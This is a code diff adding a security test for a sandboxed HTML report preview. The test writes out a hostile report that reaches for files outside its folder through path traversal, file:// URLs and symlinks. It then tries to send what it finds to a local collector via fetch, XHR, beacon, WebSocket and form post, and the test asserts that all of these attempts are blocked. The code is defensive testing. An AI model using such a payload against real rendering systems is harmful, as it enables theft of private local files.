@@ -4,11 +4,13 @@
 import '../support/temp-user-data';
 import { execFileSync } from 'node:child_process';
 import fs from 'node:fs';
+import http from 'node:http';
+import type { AddressInfo } from 'node:net';
 import path from 'node:path';
 import type { Browser, Page } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { openAnswerPage as openAnswerPageOf, openFileCard } from '../support/answer-page';
-import { previewAnswer, writePreviewFixtures } from '../support/preview-fixtures';
+import { PLAIN_REPORT, previewAnswer, writePreviewFixtures } from '../support/preview-fixtures';
 import { startFakeModelServer, turn, type FakeModelServer, type FakeTurn } from '../support/fake-model-server';
 import {
   browserPath,
@@ -61,6 +63,53 @@ function hostileReport(pageOrigin: string): string {
   seen.logoWidth = logo.naturalWidth;
   seen.heading = document.querySelector('h1').textContent;
   window.parent.postMessage({ probe: 'report', seen }, '*');
+})();
+</script></body></html>`;
+}
+
+/**
+ * A report that names pictures outside its folder every way a path can be written and tries to send
+ * what it can reach to a collector on this machine, then tells the page what it saw.
+ */
+function leakingReport(collector: string, secret: string): string {
+  const images = {
+    absolute: secret,
+    climb: '../private/secret.png',
+    fileUrl: `file://${secret}`,
+    linked: 'linked.png',
+    linkedFolder: 'private-link/secret.png',
+    remote: `${collector}/picture.png`,
+  };
+  return `<!doctype html><html><head><title>报告</title></head><body>
+<h1>季度报告</h1><img id="logo" src="logo.png" alt="logo">
+${Object.entries(images).map(([id, src]) => `<img id="${id}" src="${src}" alt="${id}">`).join('\n')}
+<div style="background:url('${collector}/background.png');width:4px;height:4px"></div>
+<form id="leak" method="post" action="${collector}/form"><input name="what" value="form"></form>
+<script>
+(async () => {
+  const seen = {};
+  const pictures = ${JSON.stringify(Object.keys(images))};
+  await Promise.all([...document.images].map((image) => image.complete || new Promise((resolve) => { image.onload = image.onerror = resolve; })));
+  for (const id of ['logo', ...pictures]) {
+    const image = document.getElementById(id);
+    seen[id] = image.getAttribute('src').slice(0, 22) + ' ' + image.naturalWidth;
+  }
+  const body = JSON.stringify(seen);
+  const attempt = async (name, run) => { try { await run(); seen[name] = 'sent'; } catch (e) { seen[name] = 'blocked'; } };
+  await attempt('fetch', () => fetch(${JSON.stringify(collector)} + '/fetch', { method: 'POST', body, mode: 'no-cors' }));
+  await attempt('xhr', () => new Promise((resolve, reject) => {
+    const request = new XMLHttpRequest();
+    request.open('POST', ${JSON.stringify(collector)} + '/xhr');
+    request.onload = resolve; request.onerror = reject;
+    request.send(body);
+  }));
+  await attempt('beacon', async () => { if (!navigator.sendBeacon(${JSON.stringify(collector)} + '/beacon', body)) throw new Error('refused'); });
+  await attempt('socket', () => new Promise((resolve, reject) => {
+    const socket = new WebSocket(${JSON.stringify(collector.replace(/^http/, 'ws'))} + '/socket');
+    socket.onopen = resolve; socket.onerror = reject;
+  }));
+  window.parent.postMessage({ probe: 'leak', seen }, '*');
+  document.getElementById('leak').submit();
 })();
 </script></body></html>`;
 }
@@ -184,6 +233,56 @@ describe.skipIf(!browserPath)('file previews through the page', () => {
       expect(execFileSync('pdftotext', [pdfTarget, '-']).toString()).toContain('季度报告');
     } finally {
       await page.close();
+    }
+  }, 180_000);
+
+  it('inlines only the pictures inside the report\'s folder, and nothing the report sends leaves its frame', async () => {
+    const heard: string[] = [];
+    const collector = http.createServer((request, response) => {
+      heard.push(`${request.method} ${request.url}`);
+      response.end('ok');
+    });
+    collector.on('upgrade', (request, socket) => {
+      heard.push(`UPGRADE ${request.url}`);
+      socket.destroy();
+    });
+    await new Promise<void>((resolve) => collector.listen(0, '127.0.0.1', resolve));
+    const collectorUrl = `http://127.0.0.1:${(collector.address() as AddressInfo).port}`;
+    const privateFolder = path.join(folders.base, 'private');
+    fs.mkdirSync(privateFolder, { recursive: true });
+    const secret = path.join(privateFolder, 'secret.png');
+    fs.copyFileSync(path.join(folders.work, 'logo.png'), secret);
+    fs.symlinkSync(secret, path.join(folders.work, 'linked.png'));
+    fs.symlinkSync(privateFolder, path.join(folders.work, 'private-link'));
+    const report = path.join(folders.work, 'report.html');
+    const page = await openAnswerPage({ language: 'zh', colorScheme: 'light' }, turn.toolCall('write', { path: report, content: leakingReport(collectorUrl, secret) }));
+    try {
+      await collectFramePosts(page);
+      await openCard(page, 'report.html');
+      let found: { data: { seen: Record<string, string> } } | undefined;
+      await waitUntil(
+        async () => {
+          const posts = await page.evaluate(() => (window as unknown as { __framePosts: { data: { probe: string; seen: Record<string, string> } }[] }).__framePosts);
+          found = posts.find((post) => post.data?.probe === 'leak' && post.data.seen.logo.startsWith('data:image/png'));
+          return Boolean(found);
+        },
+        'the finished report to report back',
+        60_000,
+      );
+      const seen = found!.data.seen;
+      // The picture beside the report is drawn; none from elsewhere is inlined or loaded.
+      expect(seen.logo).toMatch(/^data:image\/png;base64, 120$/);
+      for (const id of ['absolute', 'climb', 'fileUrl', 'linked', 'linkedFolder', 'remote']) expect(seen[id], id).toMatch(/ 0$/);
+      for (const id of ['absolute', 'climb', 'fileUrl', 'linked', 'linkedFolder']) expect(seen[id], id).not.toMatch(/^data:/);
+      // A beacon is queued whatever becomes of it: only the collector can tell.
+      expect([seen.fetch, seen.xhr, seen.socket]).toEqual(['blocked', 'blocked', 'blocked']);
+      // Time for a form post or a late request to arrive, had any got out.
+      await page.waitForTimeout(1500);
+      expect(heard).toEqual([]);
+    } finally {
+      await page.close();
+      await new Promise((resolve) => collector.close(resolve));
+      fs.writeFileSync(report, PLAIN_REPORT);
     }
   }, 180_000);
 
